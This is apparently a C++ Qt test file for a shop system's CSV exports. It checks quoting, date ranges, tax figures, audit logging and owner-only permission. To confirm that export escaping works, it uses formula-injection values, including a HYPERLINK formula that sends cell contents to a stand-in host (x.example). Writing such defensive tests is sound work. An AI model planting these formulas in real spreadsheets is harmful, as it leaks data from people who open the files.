// The store's lists as CSV: what Python's csv module (a reader written by others) reads
// back from the files is exactly the rows the shop holds.

#include "core/access/permission_refused.h"
#include "core/data/product_import.h"
#include "core/data/spreadsheet_export.h"
#include "core/store/refund_book.h"
#include "core/store/sales_book.h"
#include "support/test_main.h"
#include "support/test_shop.h"

#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QTemporaryDir>
#include <QtTest>

#include <algorithm>

using namespace kestrova;
using namespace kestrova::testing;

namespace {

using Rows = QList<QStringList>;

// The rows of `path` as Python's csv module reads them.
Rows read_with_python(const QString& path)
{
    // Runs python3 with a short script that opens the file as utf-8-sig, so a leading BOM is
    // dropped instead of sticking to the first header. It reads the file with csv.reader in strict
    // mode, which raises on malformed quoting, and prints the rows to stdout as a JSON array of
    // arrays.
    QProcess python;
    python.start(QStringLiteral("python3"),
                 {QStringLiteral("-c"),
                  QStringLiteral("import csv, json, sys\n"
                                 "with open(sys.argv[1], encoding='utf-8-sig', newline='') as f:\n"
                                 "    json.dump(list(csv.reader(f, strict=True)), sys.stdout)\n"),
                  path});
    // A failed start, a run longer than 30 seconds or a non-zero exit (strict mode rejecting bad
    // quoting, for instance) is logged and gives an empty list. The caller's QCOMPARE then fails
    // against the expected rows instead of the run aborting.
    if (!python.waitForFinished(30000) || python.exitCode() != 0) {
        qWarning("python3 failed: %s", python.readAllStandardError().constData());
        return {};
    }
    Rows rows;
    // Each JSON row becomes one QStringList. csv.reader yields only strings, so toString loses
    // nothing. Output that is not valid JSON gives an empty document whose array is empty, so no
    // rows come back.
    for (const QJsonValue& row : QJsonDocument::fromJson(python.readAllStandardOutput()).array()) {
        QStringList fields;
        for (const QJsonValue& field : row.toArray())
            fields << field.toString();
        rows << fields;
    }
    return rows;
}

// True only when the file opens and its first three bytes are the UTF-8 byte order mark. A missing
// file or one shorter than three bytes gives false.
bool starts_with_bom(const QString& path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) && file.read(3) == QByteArray("\xEF\xBB\xBF");
}

} // namespace

// Each slot writes one list through SpreadsheetExport and checks it with an independent CSV
// reader. Under QTest, each slot ending in _data supplies the rows for the slot of the same name
// without that suffix.
class TestSpreadsheetExport : public QObject {
    Q_OBJECT
private slots:
    void products_read_back_as_stored_and_import_again_unchanged();
    void sales_of_the_range_with_their_lines();
    void expenses_of_the_range();
    void refunds_of_the_range_with_their_lines();
    // Only this test and the permission test run once per database engine. This one gets the
    // engine column it fetches from add_engine_column.
    void returns_of_the_range_with_their_lines_data() { add_engine_column(); }
    void returns_of_the_range_with_their_lines();
    void no_text_cell_runs_as_a_formula_data();
    void no_text_cell_runs_as_a_formula();
    void names_that_look_like_formulas_come_back_as_typed();
    void lists_leave_the_shop_only_with_the_owner_data();
    void lists_leave_the_shop_only_with_the_owner();
};

void TestSpreadsheetExport::products_read_back_as_stored_and_import_again_unchanged()
{
    TestShop shop;
    // The name holds a comma and Thai text. The expected row shows price 185.50, stock 20, cost
    // 150 and minimum stock 3. The other two products rely on the values the expected rows show
    // for them: cost 0.00, min_stock 5, category General, unit piece.
    NewProduct rice{QStringLiteral("ข้าวหอมมะลิ, 5 กก."), 185.5, 20, QStringLiteral("8850002"),
                    QStringLiteral("ข้าวสาร"),           150,   3};
    shop.add(rice);
    // The quotes and the newline force the writer to quote this field and double the inner quotes.
    // Barcode 0012 has to stay text so its leading zeros survive.
    shop.add(QStringLiteral("Chips \"Original\"\nfamily pack"), 12, 0, QStringLiteral("0012"));
    // The spaces at both ends must come back untouched, and 0.1 shows that prices are written with
    // two decimals (0.10).
    shop.add(QStringLiteral(" Space at both ends "), 0.1, 7);
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("products.csv"));

    // The return value counts data rows written, here 3. The header is not counted.
    QCOMPARE(SpreadsheetExport::products(shop.store(), path, shop.access().actor()), 3);
    QVERIFY(starts_with_bom(path));
    // The expected order is not the order of adding: the name starting with a space comes first
    // and the Thai name last. Empty barcode, packs and scale_code are present as empty cells.
    const Rows expected = {
        {"barcode", "name", "price", "cost", "stock", "min_stock", "category", "packs", "unit", "scale_code"},
        {"", " Space at both ends ", "0.10", "0.00", "7", "5", "General", "", "piece", ""},
        {"0012", "Chips \"Original\"\nfamily pack", "12.00", "0.00", "0", "5", "General", "", "piece", ""},
        {"8850002", "ข้าวหอมมะลิ, 5 กก.", "185.50", "150.00", "20", "3", "ข้าวสาร", "", "piece", ""},
    };
    QCOMPARE(read_with_python(path), expected);

    // The list goes back in: the products with a barcode are updated to what they are
    // already; those without one can only come back as new products.
    const QString with_barcodes
        = QStringLiteral("SELECT group_concat(barcode || '|' || name || '|' || price || '|' || cost"
                         " || '|' || stock || '|' || min_stock || '|' || category, ';')"
                         " FROM products WHERE barcode IS NOT NULL");
    // Takes a snapshot of every barcoded product's stored fields, joined by SQLite's group_concat,
    // before the round trip. Only barcoded rows are compared, since only those can be matched on
    // the way back in.
    const QString before = shop.scalar(with_barcodes);
    // preview parses the file and gives each row a fate without writing anything. commit then
    // applies that plan.
    const ProductImport again = ProductImport::preview(shop.store(), path);
    QCOMPARE(again.count(ImportFate::Updated), 2);
    QCOMPARE(again.count(ImportFate::Added), 1);
    QCOMPARE(again.count(ImportFate::Refused), 0);
    again.commit(shop.store(), shop.access().actor());
    // Updating to identical values must leave the snapshot equal character for character.
    // Re-reading the two-decimal text must not shift any stored price or cost.
    QCOMPARE(shop.scalar(with_barcodes), before);
    // The stock of those is as it was; the new copy's comes in through the ledger.
    QCOMPARE(shop.rows(QStringLiteral("SELECT change, reason FROM stock_logs")), QStringLiteral("7|import"));
}

void TestSpreadsheetExport::sales_of_the_range_with_their_lines()
{
    TestShop shop;
    const std::int64_t water = shop.add(QStringLiteral("น้ำดื่ม"), 7, 100, QStringLiteral("8850001"));
    const std::int64_t chips = shop.add(QStringLiteral("Chips, salted"), 12.5, 100);
    // This sale is one second before the range, and the one at the first instant of the following
    // month is just after it. The sales at the range's first and last seconds must both be in, so
    // both end days count whole.
    shop.sale_at(QStringLiteral("2026-02-28 23:59:59"), {{water, 1}}); // before the range
    const std::int64_t first = shop.sale_at(QStringLiteral("2026-03-01 00:00:00"), {{water, 2}, {chips, 1}});
    const std::int64_t second
        = shop.sale_at(QStringLiteral("2026-03-31 23:59:59"), {{chips, 3}}, PaymentType::PromptPay, 2.5);
    shop.sale_at(QStringLiteral("2026-04-01 00:00:00"), {{water, 1}}); // after it
    // The note is written straight into the table so it can hold a comma, quotes and a newline at
    // once.
    shop.exec(
        QStringLiteral("UPDATE transactions SET note = 'Table 4, \"regular\"\npaid later' WHERE id = %1").arg(second));
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("sales.csv"));

    // The count is 3 because it counts lines, not sales: the first sale has two lines and each
    // line is its own row.
    QCOMPARE(SpreadsheetExport::sales(shop.store(), QDate(2026, 3, 1), QDate(2026, 3, 31), path, shop.access().actor()),
             3);
    QVERIFY(starts_with_bom(path));
    const QString a = QString::number(first);
    const QString b = QString::number(second);
    // Sale-level fields repeat on every line of their sale, and line numbers restart at 1 for each
    // sale. For the first sale, 2 × 7.00 + 12.50 = 26.50, received exactly, so change is 0.00.
    const Rows expected = {
        {"sale_id", "date", "payment_type", "subtotal", "discount", "tax", "total", "received", "change", "note",
         "line", "barcode", "product", "quantity", "unit_price", "line_total"},
        {a, "2026-03-01 00:00:00", "cash", "26.50", "0.00", "0.00", "26.50", "26.50", "0.00", "", "1", "8850001",
         "น้ำดื่ม", "2", "7.00", "14.00"},
        {a, "2026-03-01 00:00:00", "cash", "26.50", "0.00", "0.00", "26.50", "26.50", "0.00", "", "2", "",
         "Chips, salted", "1", "12.50", "12.50"},
        {b, "2026-03-31 23:59:59", "promptpay", "37.50", "2.50", "0.00", "35.00", "35.00", "0.00",
         "Table 4, \"regular\"\npaid later", "1", "", "Chips, salted", "3", "12.50", "37.50"},
    };
    QCOMPARE(read_with_python(path), expected);

    // A range without sales: the header alone.
    QCOMPARE(
        SpreadsheetExport::sales(shop.store(), QDate(2025, 1, 1), QDate(2025, 12, 31), path, shop.access().actor()), 0);
    QCOMPARE(read_with_python(path), Rows{expected.front()});
}

void TestSpreadsheetExport::expenses_of_the_range()
{
    TestShop shop;
    shop.expense_at(QStringLiteral("2026-03-05 10:00:00"), 1200, QStringLiteral("ค่าเช่า"),
                    QStringLiteral("March, shop front"));
    shop.expense_at(QStringLiteral("2026-03-01 08:30:00"), 89.75, QStringLiteral("Utilities"),
                    QStringLiteral("น้ำ \"ประปา\""));
    // Recorded at the first instant of the day after the range end, so it must be left out. A
    // date-only end bound covers that day whole and stops there.
    shop.expense_at(QStringLiteral("2026-03-06 00:00:00"), 5, QStringLiteral("Others"));
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("expenses.csv"));

    // Two of the three expenses are in range. They come back ordered by date, not by the order
    // they were added, with amounts at two decimals (1200 becomes 1200.00).
    QCOMPARE(
        SpreadsheetExport::expenses(shop.store(), QDate(2026, 3, 1), QDate(2026, 3, 5), path, shop.access().actor()),
        2);
    QVERIFY(starts_with_bom(path));
    const Rows expected = {
        {"date", "category", "amount", "note"},
        {"2026-03-01 08:30:00", "Utilities", "89.75", "น้ำ \"ประปา\""},
        {"2026-03-05 10:00:00", "ค่าเช่า", "1200.00", "March, shop front"},
    };
    QCOMPARE(read_with_python(path), expected);
}

void TestSpreadsheetExport::refunds_of_the_range_with_their_lines()
{
    TestShop shop;
    const std::int64_t water = shop.add(QStringLiteral("น้ำดื่ม"), 7, 100);
    const std::int64_t chips = shop.add(QStringLiteral("Chips, salted"), 12.5, 100);
    const std::int64_t first = shop.sale_at(QStringLiteral("2026-03-01 09:00:00"), {{water, 2}, {chips, 1}});
    const std::int64_t second
        = shop.sale_at(QStringLiteral("2026-03-01 10:00:00"), {{chips, 3}}, PaymentType::PromptPay, 2.5);
    // Saves a refund through the refund book, then overwrites its date with SQL so each refund
    // lands where the range test needs it. Returns the refund id as text for the expected rows.
    const auto refund = [&](std::int64_t sale, const std::vector<RefundLineRequest>& lines, PaymentType method,
                            const QString& reason, const char* date) {
        NewRefund request;
        request.transaction_id = sale;
        request.lines = lines;
        request.method = method;
        request.reason = reason;
        const RefundRow row = shop.store().refunds().save_refund(request, shop.access().actor());
        shop.exec(QStringLiteral("UPDATE refunds SET date = '%1' WHERE id = %2").arg(QLatin1String(date)).arg(row.id));
        return QString::number(row.id);
    };
    // Gives the id of the sale's item line at that index. Refund lines name item lines, not
    // products.
    const auto line_of
        = [&](std::int64_t sale, int index) { return shop.store().sales().get_transaction_items(sale).at(index).id; };
    // Refunds one of the two waters from the first sale, so its total is 7.00.
    const QString dented = refund(first, {RefundLineRequest{line_of(first, 0), 1}}, PaymentType::Cash,
                                  QStringLiteral("Dented, \"bad\""), "2026-03-02 11:00:00");
    // Refunds all of the second sale. The expected row shows it as kind void rather than refund,
    // carrying the sale's 2.50 discount: 37.50 − 2.50 = 35.00.
    const QString voided = refund(second, {RefundLineRequest{line_of(second, 0), 3}}, PaymentType::PromptPay,
                                  QStringLiteral("สแกนซ้ำ"), "2026-03-03 12:00:00");
    // Dated after the range, so it is not exported and the count stays 2.
    refund(first, {RefundLineRequest{line_of(first, 1), 1}}, PaymentType::Cash, QStringLiteral("later"),
           "2026-04-01 00:00:00");
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("refunds.csv"));

    QCOMPARE(
        SpreadsheetExport::refunds(shop.store(), QDate(2026, 3, 1), QDate(2026, 3, 31), path, shop.access().actor()),
        2);
    QVERIFY(starts_with_bom(path));
    const QString a = QString::number(first);
    const QString b = QString::number(second);
    const Rows expected = {
        {"refund_id", "sale_id", "date", "kind", "method", "subtotal", "discount", "tax", "total", "reason", "note",
         "line", "product", "quantity", "unit_price", "line_total"},
        {dented, a, "2026-03-02 11:00:00", "refund", "cash", "7.00", "0.00", "0.00", "7.00", "Dented, \"bad\"", "", "1",
         "น้ำดื่ม", "1", "7.00", "7.00"},
        {voided, b, "2026-03-03 12:00:00", "void", "promptpay", "37.50", "2.50", "0.00", "35.00", "สแกนซ้ำ", "", "1",
         "Chips, salted", "3", "12.50", "37.50"},
    };
    QCOMPARE(read_with_python(path), expected);
}

void TestSpreadsheetExport::returns_of_the_range_with_their_lines()
{
    QFETCH(Engine, engine);
    KESTROVA_SKIP_WITHOUT_SERVER(engine);
    TestShop shop(engine);
    shop.store().set_till_name(QStringLiteral("Till 1"));
    // With tax enabled at 7%, VAT is added on top of each return's line sum.
    shop.set(QStringLiteral("tax_enabled"), QStringLiteral("1"));
    shop.set(QStringLiteral("tax_rate"), QStringLiteral("7"));
    const std::int64_t kettle = shop.add(QStringLiteral("Electric kettle"), 50, 5);
    const std::int64_t fan = shop.add(QStringLiteral("พัดลม, ตั้งโต๊ะ"), 33, 5);
    // Made with PINs off (no one named), then by the owner; the first and last days of the
    // range are whole, the days either side are not in it.
    const TestShop::Staff staff = shop.add_staff(QStringLiteral("4821"), QStringLiteral("1357"));
    // Made before the earlier-dated return, yet it is expected second. Rows follow date order,
    // while return_no keeps the order of creation. Its note, which starts with =, is the one cell
    // expected with a leading apostrophe.
    shop.return_at(QStringLiteral("2026-03-02 11:00:00"), {{kettle, 2, 45.0}}, PaymentType::Cash,
                   QStringLiteral("Dented, \"bad\""), std::nullopt, QStringLiteral("=shelf 3"));
    shop.return_at(QStringLiteral("2026-03-01 00:00:00"), {{fan, 1, 33.0}, {kettle, 1, 50.0}}, PaymentType::PromptPay,
                   QStringLiteral("ฝาแตก"));
    shop.return_at(QStringLiteral("2026-04-01 00:00:00"), {{kettle, 1, 50.0}}, PaymentType::Cash,
                   QStringLiteral("late"));
    shop.return_at(QStringLiteral("2026-02-28 23:59:59"), {{kettle, 1, 50.0}}, PaymentType::Cash,
                   QStringLiteral("early"));
    // A zero-value return is still exported. Passing staff.owner makes it the only row with a user
    // name.
    shop.return_at(QStringLiteral("2026-03-31 23:59:59"), {{kettle, 1, 0.0}}, PaymentType::Cash,
                   QStringLiteral("Gift back"), staff.owner);
    // The owner signs in only after the returns exist, so the export itself runs as the owner and
    // its audit entry carries the owner's name.
    shop.access().sign_in(staff.owner, QStringLiteral("4821"));
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("returns.csv"));

    // Four of the five returns are in range. The ones one second before the range and at the first
    // instant after it are left out.
    QCOMPARE(
        SpreadsheetExport::returns(shop.store(), QDate(2026, 3, 1), QDate(2026, 3, 31), path, shop.access().actor()),
        4);
    QVERIFY(starts_with_bom(path));
    // VAT on top at 7%: 90.00 → 6.30; 33.00 + 50.00 = 83.00 → 5.81; the money of a return
    // repeats on each of its lines, oldest first.
    const Rows expected = {
        {"return_no", "date", "till", "user", "method", "subtotal", "tax", "total", "reason", "note", "line", "product",
         "quantity", "unit_price", "line_total"},
        {"2", "2026-03-01 00:00:00", "Till 1", "", "promptpay", "83.00", "5.81", "88.81", "ฝาแตก", "", "1",
         "พัดลม, ตั้งโต๊ะ", "1", "33.00", "33.00"},
        {"2", "2026-03-01 00:00:00", "Till 1", "", "promptpay", "83.00", "5.81", "88.81", "ฝาแตก", "", "2",
         "Electric kettle", "1", "50.00", "50.00"},
        {"1", "2026-03-02 11:00:00", "Till 1", "", "cash", "90.00", "6.30", "96.30", "Dented, \"bad\"", "'=shelf 3",
         "1", "Electric kettle", "2", "45.00", "90.00"},
        {"5", "2026-03-31 23:59:59", "Till 1", "Malee", "cash", "0.00", "0.00", "0.00", "Gift back", "", "1",
         "Electric kettle", "1", "0.00", "0.00"},
    };
    QCOMPARE(read_with_python(path), expected);
    // The export leaves one audit_log entry with action export. It names the signed-in user and
    // holds the list, the range, the row count and the file name without its directory.
    QCOMPARE(shop.rows(QStringLiteral("SELECT user_name, detail FROM audit_log WHERE action = 'export'")),
             QStringLiteral("Malee|returns 2026-03-01 to 2026-03-31: 4 rows → returns.csv"));
}

// Each row names one list, built from the same products whose texts look like formulas, together
// with the cells the writer must emit for them.
void TestSpreadsheetExport::no_text_cell_runs_as_a_formula_data()
{
    QTest::addColumn<QString>("list");
    QTest::addColumn<Rows>("expected"); // the rows under the header, as a spreadsheet reads them
    // Text cells starting with =, +, -, @, a tab or a carriage return gain a leading apostrophe.
    // Numeric cells such as stock -3 are left as they are. "'plain" stays unchanged, while
    // "'=quoted already" gains a second apostrophe.
    QTest::newRow("products") << "products"
                              << Rows{{"'+66", "'=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")", "12.50", "0.00",
                                       "-3", "5", "'@SUM(A1:A9)", "", "piece", ""},
                                      {"", "'-dash", "0.00", "0.00", "0", "5", "'\tTab", "", "piece", ""},
                                      {"", "'\rReturn", "1.00", "0.00", "2", "5", "General", "", "piece", ""},
                                      {"", "''=quoted already", "3.00", "0.00", "4", "5", "'plain", "", "piece", ""}};
    // In sales, the note, barcode and product name are all guarded. Dates, amounts and counts are
    // never prefixed.
    QTest::newRow("sales") << "sales"
                           << Rows{{"1", "2026-03-01 10:00:00", "cash", "12.50", "0.00", "0.00", "12.50", "12.50",
                                    "0.00", "'+1+1", "1", "'+66", "'=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")",
                                    "1", "12.50", "12.50"}};
    QTest::newRow("expenses") << "expenses" << Rows{{"2026-03-01 08:00:00", "'@rent", "500.00", "'-1-1"}};
    QTest::newRow("refunds") << "refunds"
                             << Rows{{"1", "1", "2026-03-02 09:00:00", "void", "cash", "12.50", "0.00", "0.00", "12.50",
                                      "'=1+1", "", "1", "'=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")", "1",
                                      "12.50", "12.50"}};
    // The till name comes from the store's settings rather than from a product, and it is guarded
    // too.
    QTest::newRow("returns") << "returns"
                             << Rows{{"1", "2026-03-02 09:00:00", "'+Till", "", "cash", "12.50", "0.00", "12.50",
                                      "'=1+1", "'@note", "1", "'=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")", "1",
                                      "12.50", "12.50"}};
}

void TestSpreadsheetExport::no_text_cell_runs_as_a_formula()
{
    QFETCH(QString, list);
    QFETCH(Rows, expected);
    TestShop shop;
    // This product has a formula-like name, negative stock, a barcode starting with + and a
    // category starting with @. The sales, refunds and returns lists all use it as their only
    // line.
    const std::int64_t link = shop.add({QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")"), 12.5, -3,
                                        QStringLiteral("+66"), QStringLiteral("@SUM(A1:A9)")});
    shop.add({QStringLiteral("-dash"), 0, 0, QString(), QStringLiteral("\tTab")});
    shop.add(QStringLiteral("\rReturn"), 1, 2);
    // A text that already starts with an apostrophe checks that the escaping stays reversible.
    shop.add({QStringLiteral("'=quoted already"), 3, 4, QString(), QStringLiteral("'plain")});
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("list.csv"));
    const QDate march(2026, 3, 1);
    const Actor actor = shop.access().actor();
    if (list == QLatin1String("products")) {
        SpreadsheetExport::products(shop.store(), path, actor);
    } else if (list == QLatin1String("expenses")) {
        shop.expense_at(QStringLiteral("2026-03-01 08:00:00"), 500, QStringLiteral("@rent"), QStringLiteral("-1-1"));
        // Thirty days past the first of the month reaches the month's last day.
        SpreadsheetExport::expenses(shop.store(), march, march.addDays(30), path, actor);
    } else if (list == QLatin1String("returns")) {
        shop.store().set_till_name(QStringLiteral("+Till"));
        shop.return_at(QStringLiteral("2026-03-02 09:00:00"), {{link, 1, 12.5}}, PaymentType::Cash,
                       QStringLiteral("=1+1"), std::nullopt, QStringLiteral("@note"));
        SpreadsheetExport::returns(shop.store(), march, march.addDays(30), path, actor);
    } else {
        const std::int64_t sale = shop.sale_at(QStringLiteral("2026-03-01 10:00:00"), {{link, 1}});
        shop.exec(QStringLiteral("UPDATE transactions SET note = '+1+1' WHERE id = %1").arg(sale));
        if (list == QLatin1String("sales")) {
            SpreadsheetExport::sales(shop.store(), march, march.addDays(30), path, actor);
        } else {
            NewRefund refund;
            refund.transaction_id = sale;
            // Refunds the sale's only line in full, which the expected row shows as kind void.
            refund.lines = {RefundLineRequest{shop.store().sales().get_transaction_items(sale).at(0).id, 1}};
            refund.reason = QStringLiteral("=1+1");
            const RefundRow row = shop.store().refunds().save_refund(refund, actor);
            shop.exec(QStringLiteral("UPDATE refunds SET date = '2026-03-02 09:00:00' WHERE id = %1").arg(row.id));
            SpreadsheetExport::refunds(shop.store(), march, march.addDays(30), path, actor);
        }
    }
    // Drops the header so that only the rows under it are compared.
    Rows read = read_with_python(path);
    QVERIFY(!read.isEmpty());
    read.removeFirst();
    // Product rows are sorted on both sides by the price column, as text and descending, before
    // comparing: "3.00", "12.50", "1.00", "0.00". The other lists hold one row each, so the plain
    // sort of expected changes nothing.
    if (list == QLatin1String("products"))
        std::sort(read.begin(), read.end(),
                  [](const QStringList& a, const QStringList& b) { return a.at(2) > b.at(2); });
    std::sort(expected.begin(), expected.end(), [&](const QStringList& a, const QStringList& b) {
        return list == QLatin1String("products") ? a.at(2) > b.at(2) : a < b;
    });
    QCOMPARE(read, expected);
}

void TestSpreadsheetExport::names_that_look_like_formulas_come_back_as_typed()
{
    TestShop shop;
    const QStringList names = {"=HYPERLINK(\"http://x.example\",\"x\")",
                               "@SUM(A1)",
                               "+1+1",
                               "-dash",
                               "'=one quote",
                               "''+two quotes",
                               "'plain",
                               "\tTabbed",
                               "=A1,\"B\"\nnext line"};
    for (int i = 0; i < names.size(); ++i)
        shop.add({names[i], 1.0 + i, i, QStringLiteral("88500%1").arg(i), names[names.size() - 1 - i].trimmed()});
    const QString every = QStringLiteral("SELECT barcode, name, price, stock, category FROM products ORDER BY id");
    const QString before = shop.rows(every);
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("products.csv"));
    SpreadsheetExport::products(shop.store(), path, shop.access().actor());

    // Every row matches an existing product by barcode, so all of them count as Updated.
    const ProductImport back = ProductImport::preview(shop.store(), path);
    QCOMPARE(back.count(ImportFate::Updated), int(names.size()));
    QStringList read;
    // The names the import parsed must equal what was typed, with any apostrophe the writer added
    // removed again. Both lists are sorted so row order plays no part.
    for (const ImportRow& row : back.rows())
        read << row.product.name;
    std::sort(read.begin(), read.end());
    QStringList sorted = names;
    std::sort(sorted.begin(), sorted.end());
    QCOMPARE(read, sorted);
    // Stored back, nothing changes at all.
    back.commit(shop.store(), shop.access().actor());
    QCOMPARE(shop.rows(every), before);
    // Stock stays the same, so the commit writes no ledger entry.
    QCOMPARE(shop.count(QStringLiteral("stock_logs")), 0);
    // The log holds only the export followed by one products_imported entry; the preview itself
    // records nothing.
    QCOMPARE(shop.rows(QStringLiteral("SELECT action FROM audit_log ORDER BY id")),
             QStringLiteral("export,products_imported"));
}

void TestSpreadsheetExport::lists_leave_the_shop_only_with_the_owner_data()
{
    QTest::addColumn<Engine>("engine");
    QTest::addColumn<QString>("who");
    QTest::addColumn<QString>("recorded"); // the export's record, or empty when refused
    // Four cases per engine. With PINs off the export succeeds and records no user. The owner is
    // recorded alone. A cashier is refused. A cashier with the owner's approval is recorded
    // together with the owner as approver.
    for (Engine engine : ENGINES) {
        engine_row(engine, QStringLiteral("PINs off")) << "PINs off"
                                                       << "export|||till|products: 1 rows → out.csv";
        engine_row(engine, QStringLiteral("owner")) << "owner"
                                                    << "export|Malee||till|products: 1 rows → out.csv";
        engine_row(engine, QStringLiteral("cashier")) << "cashier"
                                                      << "";
        engine_row(engine, QStringLiteral("cashier, owner approves"))
            << "cashier + approval"
            << "export|Nok|Malee|till|products: 1 rows → out.csv";
    }
}

void TestSpreadsheetExport::lists_leave_the_shop_only_with_the_owner()
{
    QFETCH(Engine, engine);
    QFETCH(QString, who);
    QFETCH(QString, recorded);
    KESTROVA_SKIP_WITHOUT_SERVER(engine);
    TestShop shop(engine);
    shop.add(QStringLiteral("Tea"), 20);
    Access& access = shop.access();
    // Outside the PINs-off case, an owner and a cashier are created. Every case but the owner's
    // then signs in as the cashier.
    if (who != QLatin1String("PINs off")) {
        access.create_first_owner(QStringLiteral("Malee"), QStringLiteral("4821"));
        const std::int64_t nok
            = access.add_user(QStringLiteral("Nok"), Role::Cashier, QStringLiteral("1357"), access.actor());
        if (who != QLatin1String("owner"))
            access.sign_in(nok, QStringLiteral("1357"));
    }
    // In the approval case, the owner's PIN grants only the Export permission, and the actor built
    // from that approval is used for the export.
    const Actor actor = who == QLatin1String("cashier + approval")
        ? access.actor(access.approve(QStringLiteral("4821"), {Permission::Export}))
        : access.actor();
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("out.csv"));
    // The range matters little here, since the refused calls must throw before anything is
    // written.
    const QDate today = QDate::currentDate();
    const QString exports
        = QStringLiteral("SELECT action, COALESCE(user_name, ''), COALESCE(approved_by_name, ''), till,"
                         " detail FROM audit_log WHERE action = 'export'");
    // All five lists must throw PermissionRefused, leave no file at the path and log no export
    // entry.
    if (recorded.isEmpty()) {
        QVERIFY_THROWS_EXCEPTION(PermissionRefused, SpreadsheetExport::products(shop.store(), path, actor));
        QVERIFY_THROWS_EXCEPTION(PermissionRefused, SpreadsheetExport::sales(shop.store(), today, today, path, actor));
        QVERIFY_THROWS_EXCEPTION(PermissionRefused,
                                 SpreadsheetExport::expenses(shop.store(), today, today, path, actor));
        QVERIFY_THROWS_EXCEPTION(PermissionRefused,
                                 SpreadsheetExport::refunds(shop.store(), today, today, path, actor));
        QVERIFY_THROWS_EXCEPTION(PermissionRefused,
                                 SpreadsheetExport::returns(shop.store(), today, today, path, actor));
        QVERIFY(!QFile::exists(path));
        QCOMPARE(shop.rows(exports), QString());
        return;
    }
    // In the allowed cases only the products list is exported. Its audit row is compared after
    // |till| in the expected text is replaced with the store's till name.
    QCOMPARE(SpreadsheetExport::products(shop.store(), path, actor), 1);
    QVERIFY(QFile::exists(path));
    QCOMPARE(shop.rows(exports),
             QString(recorded).replace(QStringLiteral("|till|"),
                                       QLatin1Char('|') + shop.store().till_name() + QLatin1Char('|')));
}

KESTROVA_TEST_MAIN(TestSpreadsheetExport)
#include "test_spreadsheet_export.moc"
